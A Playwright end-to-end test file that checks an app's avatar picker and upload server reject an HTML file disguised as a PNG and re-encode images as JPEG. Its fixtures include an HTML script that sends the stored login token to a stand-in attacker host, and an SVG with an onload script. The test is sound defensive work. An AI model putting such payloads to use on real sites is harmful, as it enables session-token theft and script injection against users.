import { readFileSync } from 'node:fs'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page, Request } from 'playwright-core'
import { at, sessionFor, startJourney, top, type Journey } from './harness'

let journey: Journey
beforeAll(async () => {
  journey = await startJourney()
})
afterAll(async () => {
  await journey?.close()
})

// What an attacker would pick: a page that sends the stored token elsewhere, named and typed as a picture.
const HTML = Buffer.from(
  '<!doctype html><script>fetch("https://evil.example/?t="+encodeURIComponent(parent.localStorage.token))</script>',
)
const PNG = readFileSync(new URL('../public/static/images/28.png', import.meta.url))
const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)"><rect width="40" height="40" fill="red"/></svg>',
)

/** Taps the avatar and hands the picker one file. */
async function pickAvatar(page: Page, name: string, mimeType: string, buffer: Buffer) {
  const chooser = page.waitForEvent('filechooser')
  await top(page).locator('.userset__avatar').click()
  await (await chooser).setFiles({ name, mimeType, buffer })
}

const storedBytes = (id: string) => journey.standin.store.files.get(id)?.bytes

describe('an HTML file in the avatar picker', () => {
  it('uploads nothing and says nothing; a picture leaves as the compressor’s JPEG; the file posted past the app is refused', async () => {
    const { context, page } = await journey.phone({ token: sessionFor(journey.standin, 10001), userid: 10001 })
    const uploads: Request[] = []
    page.on('request', (r) => {
      if (r.url().includes('/vrk-app/file/upload')) uploads.push(r)
    })
    await page.goto(`${journey.url}/#/vrkpages/tabbar/my`)
    await top(page).getByText('上传头像').click()
    await at(page, '/pages/my/userset')
    await top(page).locator('.userset__avatar').waitFor()
    const avatarBefore = await top(page).locator('.userset__avatar').getAttribute('src')

    await pickAvatar(page, 'avatar.png', 'image/png', HTML)
    // the picker input is gone once the file was judged; give any upload or toast a moment to show
    await page.waitForFunction(() => !document.querySelector('input[type=file]'))
    await page.waitForTimeout(400)
    expect(uploads).toHaveLength(0)
    expect(await page.locator('.van-toast:visible').count()).toBe(0)
    expect(await page.locator('.van-dialog:visible').count()).toBe(0)
    expect(await top(page).locator('.userset__avatar').getAttribute('src')).toBe(avatarBefore)

    // a real picture (and an SVG with a script) is decoded and leaves as a fresh JPEG
    for (const [name, type, bytes] of [
      ['me.png', 'image/png', PNG],
      ['me.svg', 'image/svg+xml', SVG],
    ] as const) {
      await pickAvatar(page, name, type, bytes)
      await page.locator('.van-dialog').getByText('是否修改头像').waitFor()
      await page.locator('.van-dialog__cancel').click()
      await page.locator('.van-dialog').waitFor({ state: 'hidden' })
    }
    expect(uploads).toHaveLength(2)
    const ids = [...journey.standin.store.files.keys()]
    for (const id of ids.slice(-2)) expect([...(storedBytes(id) ?? [])].slice(0, 3)).toEqual([0xff, 0xd8, 0xff])

    // past the app, signed as the app signs: the store refuses the page
    const headers = uploads[0].headers()
    const files = journey.standin.store.files.size
    const res = await context.request.post(uploads[0].url(), {
      headers: {
        Authorization: headers.authorization,
        timestamp: headers.timestamp,
        clientSign: headers.clientsign,
        clientId: headers.clientid,
      },
      multipart: { businessType: '3', type: '1', file: { name: 'avatar.png', mimeType: 'image/png', buffer: HTML } },
    })
    expect(res.status()).toBe(415)
    expect(await res.json()).toEqual({ code: 415, msg: '只能上传图片', data: null })
    expect(journey.standin.store.files.size).toBe(files)
    await context.close()
  })
})
